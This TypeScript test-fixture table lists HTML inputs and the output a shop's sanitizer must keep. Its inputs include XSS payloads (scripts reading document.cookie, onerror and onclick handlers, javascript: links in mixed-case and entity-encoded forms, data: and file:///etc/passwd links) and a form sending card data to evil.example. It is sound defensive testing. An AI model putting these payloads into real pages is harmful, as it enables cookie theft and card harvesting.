// The shop's HTML and what of it may reach the screen, written as the kept tags, links' addresses
// and texts. Both the browser's sanitizer and the phones' parser are held to this one table.

export const allowListCases: [name: string, html: string, kept: string][] = [
  [
    "the shop's own tags",
    '<h2>Termeni</h2><h3>1. Cont</h3><p>Un <strong>pachet</strong> <em>nou</em>, <b>4</b> <i>lecții</i>' +
      '<br>rândul doi</p><ul><li>unu</li></ul><ol><li>doi</li></ol>',
    '<h2>Termeni</h2><h3>1. Cont</h3><p>Un <strong>pachet</strong> <em>nou</em>, <b>4</b> <i>lecții</i>' +
      '<br>rândul doi</p><ul><li>unu</li></ul><ol><li>doi</li></ol>',
  ],
  ['a script', '<p>a</p><script>alert(document.cookie)</script>', '<p>a</p>'],
  ['a script inside a paragraph', '<p>a<script>steal()</script>b</p>', '<p>ab</p>'],
  ['a noscript', '<noscript><p>fără script</p></noscript><p>a</p>', '<p>a</p>'],
  [
    'event attributes',
    '<p onclick="steal()" onmouseover="steal()">a</p><div onload="steal()">b</div>',
    '<p>a</p><div>b</div>',
  ],
  ['a picture that runs code on error', '<img src="x" onerror="steal()">a', 'a'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  [
    'a javascript: link in other case and spaced',
    '<a href="  JaVaScRiPt:alert(1)">x</a>',
    '<a>x</a>',
  ],
  [
    'a javascript: link written in entities',
    '<a href="&#106;avascript:alert(1)">x</a>',
    '<a>x</a>',
  ],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
  ['a file: link', '<a href="file:///etc/passwd">x</a>', '<a>x</a>'],
  [
    'a web link, its other attributes dropped',
    '<a href="https://shop.example/termeni" target="_self" onclick="steal()" class="x">t</a>',
    '<a href="https://shop.example/termeni">t</a>',
  ],
  [
    'mail and phone links',
    '<a href="mailto:contact@shop.example">m</a><a href="tel:+40700000000">t</a>',
    '<a href="mailto:contact@shop.example">m</a><a href="tel:+40700000000">t</a>',
  ],
  ['a style attribute', '<p style="position:fixed;inset:0;z-index:9">a</p>', '<p>a</p>'],
  ['a style sheet', '<style>p { color: red }</style><p>a</p>', '<p>a</p>'],
  ['a frame with its text', '<iframe src="https://example.com">cadru</iframe><p>a</p>', '<p>a</p>'],
  [
    'a form with its fields and buttons',
    '<form action="https://evil.example"><input name="card"><button>Trimite</button>' +
      '<select><option>1</option></select><textarea>t</textarea></form><p>b</p>',
    '<p>b</p>',
  ],
  [
    'embedded objects',
    '<object data="x.swf">o</object><embed src="x.swf"><video src="v.mp4">v</video><p>a</p>',
    '<p>a</p>',
  ],
  [
    'a drawing with a script and a link',
    '<svg><script>x()</script><a href="https://a.example">y</a></svg><p>z</p>',
    '<p>z</p>',
  ],
  [
    'class, id and data attributes',
    '<p class="x" id="y" data-token="z" title="t">a</p>',
    '<p>a</p>',
  ],
  ['unknown tags keep their text', '<section><font color="red">text</font></section>', 'text'],
  ['a comment', '<!-- <script>x()</script> --><p>a</p>', '<p>a</p>'],
  [
    'entities decoded',
    '<p>&icirc;n &amp; &lt;b&gt; &#8222;sus&#8221;</p>',
    '<p>în &amp; &lt;b&gt; „sus”</p>',
  ],
];

/** Escapes a text as the table writes it. */
export function escapeText(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');
}
